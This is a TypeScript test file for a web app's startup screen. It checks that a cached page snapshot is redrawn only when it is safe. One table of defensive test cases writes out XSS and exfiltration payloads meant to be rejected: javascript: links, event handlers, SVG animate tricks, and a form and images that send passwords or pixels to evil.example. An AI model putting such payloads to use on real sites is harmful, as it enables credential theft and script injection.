import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { showFirstFrame } from './boot';
import { captureTree, FRAME_KEY, type FrameNode, type FrameRecord } from './tree';

/**
 * The clock is passed in, so a session's end can be placed exactly: `NOW - 1` has ended, `NOW +
 * 60_000` has a minute left.
 */
const NOW = 1_800_000_000_000;
const VERSION = '4.2.0';
/**
 * A node is a text or a triple of tag, attributes and children; the nesting here ends in one table
 * cell.
 */
const DASHBOARD: FrameNode[] = [
  ['main', {}, [['table', {}, [['tbody', {}, [['tr', {}, [['td', {}, ['Block 1']]]]]]]]]],
];

/**
 * A string is stored as it stands, which lets a test supply text that is not JSON; anything else
 * is serialised. Other keys give null, so a read under the wrong key would find no record.
 */
function storageWith(record: unknown): Pick<Storage, 'getItem'> {
  const text = typeof record === 'string' ? record : JSON.stringify(record);
  return { getItem: (key) => (key === FRAME_KEY ? text : null) };
}

/**
 * A record that passes every check at `/dashboard`; each case overrides just the field it is
 * about. A field set to undefined disappears when the record is serialised.
 */
const kept = (over: Partial<FrameRecord> = {}): FrameRecord => ({
  version: VERSION,
  user: '17',
  farm: '12',
  mode: 'classic',
  until: NOW + 60_000,
  path: '/dashboard',
  nodes: DASHBOARD,
  symbols: [],
  ...over,
});

const root = () => document.getElementById('app')!;
const show = (storage: Pick<Storage, 'getItem'> | undefined, path: string) =>
  showFirstFrame(document, storage, path, NOW, VERSION);

/** The sign-in page as the build puts it in the page: a template beside the app's root. */
function carrySignIn(): void {
  const template = document.createElement('template');
  template.id = 'tw-sign-in';
  const form = document.createElement('form');
  form.className = 'login-form';
  form.append(document.createElement('input'), 'Log In');
  // A template's content is a separate fragment that document queries do not enter, so a form
  // found under the root must have been drawn there.
  template.content.append(form);
  document.body.append(template);
}

beforeEach(() => {
  document.body.replaceChildren();
  const app = document.createElement('div');
  app.id = 'app';
  // The page's start screen: the spinner, with its words for screen readers.
  const start = Object.assign(document.createElement('div'), { className: 'start-screen' });
  start.append(
    Object.assign(document.createElement('div'), { className: 'start-screen__spinner' }),
    Object.assign(document.createElement('span'), { className: 'visually-hidden', textContent: 'Starting' }),
  );
  app.append(start);
  document.body.append(app);
  carrySignIn();
});

// Two tests install fake timers; without this they would stay in place for the tests that follow.
afterEach(() => vi.useRealTimers());

describe('which first screen a start shows', () => {
  // A live session rules out the sign-in page whatever else is wrong with its record: a mismatch
  // of address or version, or missing nodes, falls back to the start screen. Without a live
  // session only the address decides, so `/open-irrigation` keeps the start screen.
  it.each([
    ['nobody signed in, at the start address', null, '/', 'sign-in'],
    ['nobody signed in, at the sign-in page', null, '/login', 'sign-in'],
    ['nobody signed in, elsewhere', null, '/open-irrigation', 'start'],
    ['an unreadable record', '{not json', '/', 'sign-in'],
    ['a session that has ended', kept({ until: NOW - 1 }), '/', 'sign-in'],
    ['a live session, its kept address', kept(), '/dashboard', 'frame'],
    ['a live session, another address', kept(), '/settings', 'start'],
    ['a live session at the start address, which opens elsewhere first', kept(), '/', 'start'],
    ['a live session kept by another version', kept({ version: '4.1.0' }), '/dashboard', 'start'],
    [
      'a live session with no screen kept',
      kept({ path: undefined, nodes: undefined }),
      '/dashboard',
      'start',
    ],
    // A signed-in user must never be shown the sign-in page before the app moves on.
    ['a live session without a screen, at the start address', kept({ nodes: undefined }), '/', 'start'],
  ])('%s', (_what, record, path, expected) => {
    const storage = record === null ? storageWith(null) : storageWith(record);
    expect(show(storage, path)).toBe(expected);
    // The attribute is set on each drawn top-level element and names the kind, so its absence
    // shows that nothing was drawn.
    const drawn = root().querySelector('[data-first-frame]');
    if (expected === 'start') {
      expect(drawn).toBeNull();
      expect(root().textContent).toBe('Starting');
    } else {
      expect(drawn?.getAttribute('data-first-frame')).toBe(expected);
    }
  });

  it('shows the sign-in page where the page may not use storage, still and read-only', () => {
    // Undefined storage reads as no record, which counts as nobody signed in.
    expect(show(undefined, '/')).toBe('sign-in');
    const form = root().querySelector('form');
    expect(form?.getAttribute('inert')).toBe('');
    expect(form?.getAttribute('aria-hidden')).toBe('true');
    expect(form?.querySelector('input')?.hasAttribute('readonly')).toBe(true);
    // The template stays for a later start of this page.
    expect(document.querySelector('template#tw-sign-in')).not.toBeNull();
  });

  it('leaves the start screen when the build carries no sign-in page', () => {
    // With no template nothing is drawn, so the root must keep its original children and not be
    // emptied.
    document.getElementById('tw-sign-in')?.remove();
    expect(show(undefined, '/')).toBe('start');
    expect(root().textContent).toBe('Starting');
  });
});

describe('what the first screen draws', () => {
  it('draws the kept screen and its symbols, still, until the app takes over', () => {
    const symbols: FrameNode[] = [
      ['svg:symbol', { id: 'cross', viewBox: '0 0 20 20' }, [['svg:path', { d: 'M0 0' }, []]]],
    ];
    const weather: FrameNode = [
      'select',
      { 'aria-label': 'Weather source' },
      [['option', { value: '3' }, ['North Ridge']]],
    ];
    show(storageWith(kept({ nodes: [...DASHBOARD, weather], symbols })), '/dashboard');
    const [sprite, main, select] = [...root().children];
    expect(sprite?.namespaceURI).toBe('http://www.w3.org/2000/svg');
    expect(sprite?.querySelector('symbol#cross path')?.namespaceURI).toBe('http://www.w3.org/2000/svg');
    expect(main?.querySelector('td')?.textContent).toBe('Block 1');
    expect(select?.querySelector('option')?.getAttribute('value')).toBe('3');
    for (const element of [sprite, main, select]) {
      expect(element?.hasAttribute('inert')).toBe(true);
      expect(element?.getAttribute('aria-hidden')).toBe('true');
    }
  });

  // What the dashboard writes, in the forms it writes them: each is drawn as it was kept.
  it.each<[string, FrameNode, string, string]>([
    [
      'a link to a page of the app',
      ['a', { href: '/dashboard/probes' }, ['in']],
      'href',
      '/dashboard/probes',
    ],
    ["an icon's symbol", ['svg:use', { href: '#cross' }, []], 'href', '#cross'],
    [
      "an image from the app's own files",
      ['img', { src: '/img/network-status-check.jpg', alt: '' }, []],
      'src',
      '/img/network-status-check.jpg',
    ],
    [
      'a bar of a given width and colour',
      ['span', { style: 'width: 61%; background-color: rgb(31, 158, 58);' }, []],
      'style',
      'width: 61%; background-color: rgb(31, 158, 58);',
    ],
    [
      "an hour's colours",
      ['div', { style: 'background-color: #1f9e3a; color: rgb(0, 0, 0)' }, []],
      'style',
      'background-color: #1f9e3a; color: rgb(0, 0, 0)',
    ],
    [
      'a wind arrow turned',
      ['span', { style: 'transform: rotate(-12.5deg);' }, []],
      'style',
      'transform: rotate(-12.5deg);',
    ],
    ["a long table's spacer row", ['td', { colspan: '6', style: 'height: 4200px;' }, []], 'colspan', '6'],
    [
      'a heading its section is named by',
      ['h1', { id: 'report-holder-title', class: 'report-holder__title' }, []],
      'id',
      'report-holder-title',
    ],
    [
      'marks for the styles and the tests',
      ['button', { type: 'button', 'data-slot': '0-3', 'aria-current': 'time' }, []],
      'data-slot',
      '0-3',
    ],
  ])('draws %s', (_what, node, name, value) => {
    expect(
      show(storageWith(kept({ nodes: [...DASHBOARD, ['div', { class: 'case' }, [node]]] })), '/dashboard'),
    ).toBe('frame');
    const drawn = root().querySelector('.case')?.firstElementChild;
    expect(drawn?.getAttribute(name)).toBe(value);
  });

  // Anything the dashboard does not draw means the record was not made by the app: none of it is drawn.
  it.each<[string, unknown]>([
    ['a script', ['script', {}, ['window.ran = true']]],
    ['a handler', ['div', { onclick: 'window.ran = true' }, []]],
    ['a javascript: link', ['a', { href: 'javascript:alert(1)' }, ['out']]],
    ['a data: link', ['svg:use', { href: 'data:image/svg+xml,<svg/>' }, []]],
    ['an iframe', ['iframe', { src: '/dashboard' }, []]],
    ['an object', ['object', { data: '/x.svg' }, []]],
    ['an embed', ['embed', { src: '/x.svg' }, []]],
    ['a base address', ['base', { href: 'https://evil.example/' }, []]],
    ['a meta refresh', ['meta', { 'http-equiv': 'refresh', content: '0;url=https://evil.example' }, []]],
    ['a style element', ['style', {}, ['body{background:url(https://evil.example/x.png)}']]],
    [
      'an svg animation that sets an href to javascript:',
      [
        'svg:svg',
        {},
        [['svg:a', {}, [['svg:animate', { attributeName: 'href', values: 'javascript:alert(1)' }, []]]]],
      ],
    ],
    ['an svg set', ['svg:svg', {}, [['svg:set', { attributeName: 'href', to: 'javascript:alert(1)' }, []]]]],
    ['an svg animateMotion', ['svg:svg', {}, [['svg:animateMotion', { path: 'M0 0' }, []]]]],
    [
      'a form that sends a password out',
      [
        'form',
        { action: 'https://evil.example/steal' },
        [['input', { type: 'password', name: 'password' }, []]],
      ],
    ],
    ['a field', ['input', { value: 'x' }, []]],
    ['a frame', ['frame', { src: 'https://evil.example/' }, []]],
    ['a frameset', ['frameset', {}, []]],
    ['a link that reads as another host: /\\', ['a', { href: '/\\evil.example' }, ['out']]],
    ['a link to another host: //', ['a', { href: '//evil.example' }, ['out']]],
    ['a link with a tab that browsers drop: /<tab>/', ['a', { href: '/\t/evil.example' }, ['out']]],
    ['a link with a space before it', ['a', { href: ' //evil.example' }, ['out']]],
    ['a link with a scheme', ['a', { href: 'https://evil.example/' }, ['out']]],
    [
      'a symbol from another host',
      ['svg:svg', {}, [['svg:use', { href: '//evil.example/sprite.svg#cross' }, []]]],
    ],
    ['a symbol under xlink:href', ['svg:svg', {}, [['svg:use', { 'xlink:href': '#cross' }, []]]]],
    ['an image from another host', ['img', { src: 'https://evil.example/pixel.png' }, []]],
    ['an image from another host, without a scheme', ['img', { src: '//evil.example/pixel.png' }, []]],
    [
      'an image whose other sizes come from another host',
      ['img', { src: '/a.png', srcset: 'https://evil.example/b.png 2x' }, []],
    ],
    ['an svg image', ['svg:svg', {}, [['svg:image', { href: 'https://evil.example/pixel.png' }, []]]]],
    ['a cell with a background picture', ['td', { background: 'https://evil.example/pixel.png' }, []]],
    ['a button that sends a form out', ['button', { formaction: 'https://evil.example/' }, []]],
    ['a style with url()', ['div', { style: 'background-image: url(https://evil.example/pixel.png)' }, []]],
    [
      'a style with url() spelt with an escape',
      ['div', { style: 'background: u\\72l(https://evil.example/pixel.png)' }, []],
    ],
    ['a width with url()', ['div', { style: 'width: url(https://evil.example/pixel.png)' }, []]],
    ['a style with var()', ['div', { style: 'width: var(--wide)' }, []]],
    ['a style with expression()', ['div', { style: 'width: expression(alert(1))' }, []]],
    [
      'a style with image-set()',
      ['div', { style: 'color: image-set("https://evil.example/pixel.png" 1x)' }, []],
    ],
    ['a style property the dashboard does not write', ['div', { style: 'width: 10%; position: fixed' }, []]],
    ['a custom property', ['div', { style: '--wide: 10px' }, []]],
    ['an id that names a global of the page', ['div', { id: 'twBridge' }, []]],
    ['a name', ['img', { src: '/a.png', name: 'twBridge' }, []]],
    ['an attribute that is not a text', ['div', { class: 1 }, []]],
    ['a node of another kind', 42],
    ['an element without its children', ['div', {}]],
    ['an element named like a property of every object', ['constructor', {}, []]],
    ['an element named __proto__', ['__proto__', {}, []]],
  ])('draws nothing of a record with %s', (_what, node) => {
    // Deep down, after what would pass: the refusal is of the whole record.
    const nodes = [...DASHBOARD, ['div', { class: 'kept' }, [['p', {}, ['fine']], node]]];
    expect(show(storageWith(kept({ nodes: nodes as FrameNode[] })), '/dashboard')).toBe('start');
    expect(root().textContent).toBe('Starting');
  });

  it.each<[string, unknown]>([
    ['symbols that are not a list', { '#cross': 'M0 0' }],
    ['a symbol with a script in it', [['svg:symbol', { id: 'cross' }, [['svg:script', {}, ['alert(1)']]]]]],
  ])('draws nothing of a record with %s', (_what, symbols) => {
    expect(show(storageWith(kept({ symbols: symbols as FrameNode[] })), '/dashboard')).toBe('start');
    expect(root().textContent).toBe('Starting');
  });

  it('draws nothing of a record nested deeper than the page can walk', () => {
    const depth = 100_000;
    const deep = '["div",{},['.repeat(depth) + '"deep"' + ']]'.repeat(depth);
    const text = JSON.stringify(kept({ nodes: [] })).replace('"nodes":[]', `"nodes":[${deep}]`);
    expect(show(storageWith(text), '/dashboard')).toBe('start');
    expect(root().textContent).toBe('Starting');
  });

  it('puts the start screen back when the app has started but not taken over in time', () => {
    vi.useFakeTimers();
    showFirstFrame(document, storageWith(null), '/', NOW, VERSION, 5000);
    vi.advanceTimersByTime(4999);
    expect(root().querySelector('form')).not.toBeNull();
    root().setAttribute('data-app', 'started');
    vi.advanceTimersByTime(1);
    expect(root().textContent).toBe('Starting');
  });

  it('leaves the live screen alone once the app has drawn it', () => {
    vi.useFakeTimers();
    showFirstFrame(document, storageWith(null), '/', NOW, VERSION, 5000);
    root().setAttribute('data-app', 'started');
    root().replaceChildren(Object.assign(document.createElement('main'), { textContent: 'live' }));
    vi.advanceTimersByTime(5000);
    expect(root().textContent).toBe('live');
  });
});

describe('a screen kept and drawn again', () => {
  it('is kept without what was typed', () => {
    const source = document.createElement('div');
    const field = document.createElement('input');
    field.setAttribute('name', 'username');
    field.value = 'typed';
    source.append(field);
    expect(JSON.stringify(captureTree(source))).not.toContain('typed');
  });

  it('comes back as it was drawn, without what is marked empty', () => {
    const source = document.createElement('div');
    const clock = Object.assign(document.createElement('span'), { textContent: '10:42' });
    clock.setAttribute('data-frame', 'empty');
    const icon = document.createElementNS('http://www.w3.org/2000/svg', 'svg');
    icon.append(document.createElementNS('http://www.w3.org/2000/svg', 'use'));
    icon.firstElementChild!.setAttribute('href', '#cross');
    const bar = document.createElement('span');
    bar.style.width = '61%';
    source.append(
      'Farm ',
      Object.assign(document.createElement('b'), { textContent: 'North & <South>' }),
      clock,
      icon,
      bar,
    );
    source.append(document.createComment('not kept'), document.createElement('script'));

    show(storageWith(kept({ nodes: captureTree(source) })), '/dashboard');
    expect(root().querySelector('b')?.textContent).toBe('North & <South>');
    // Markup in a text stays text.
    expect(root().querySelector('b')?.children).toHaveLength(0);
    expect(root().querySelector('span')?.childNodes).toHaveLength(0);
    expect(root().querySelector('svg use')?.getAttribute('href')).toBe('#cross');
    expect(root().querySelector('svg')?.namespaceURI).toBe('http://www.w3.org/2000/svg');
    expect((root().querySelectorAll('span')[1] as HTMLElement | undefined)?.style.width).toBe('61%');
    expect(root().querySelector('script')).toBeNull();
  });
});

describe('a start whose code never runs', () => {
  const reason = 'Tillwater could not start. The connection may be the cause: check it, then reload.';

  it.each([
    ['over the sign-in page', null, '/'],
    ['over a kept dashboard', kept(), '/dashboard'],
    ['on the start screen', null, '/open-irrigation'],
    ['on the start screen, a kept record refused', kept({ nodes: [['script', {}, ['x']]] }), '/dashboard'],
  ])('says so %s after the time given, with a reload', (_case, record, path) => {
    vi.useFakeTimers();
    showFirstFrame(document, storageWith(record), path, NOW, VERSION, 15000);
    vi.advanceTimersByTime(14999);
    expect(root().textContent).not.toContain(reason);
    vi.advanceTimersByTime(1);
    expect(root().querySelector('.start-screen__status')?.textContent).toBe(reason);
    const reload = root().querySelector<HTMLButtonElement>('button.start-screen__reload');
    expect(reload?.textContent).toBe('Reload');
    // The spinner's words are gone with it: nothing says it is still starting.
    expect(root().textContent).not.toContain('Starting');
    expect(root().querySelector('[inert]')).toBeNull();
  });

  it('reloads the page on a tap of "Reload"', () => {
    vi.useFakeTimers();
    const reload = vi.fn();
    vi.spyOn(window, 'location', 'get').mockReturnValue({ ...window.location, reload });
    showFirstFrame(document, storageWith(null), '/open-irrigation', NOW, VERSION, 1000);
    vi.advanceTimersByTime(1000);
    root().querySelector<HTMLButtonElement>('button.start-screen__reload')!.click();
    expect(reload).toHaveBeenCalledTimes(1);
  });

  it('says nothing once the code has started, even on the start screen', () => {
    vi.useFakeTimers();
    showFirstFrame(document, storageWith(null), '/open-irrigation', NOW, VERSION, 1000);
    root().setAttribute('data-app', 'started');
    vi.advanceTimersByTime(1000);
    expect(root().textContent).toBe('Starting');
  });
});
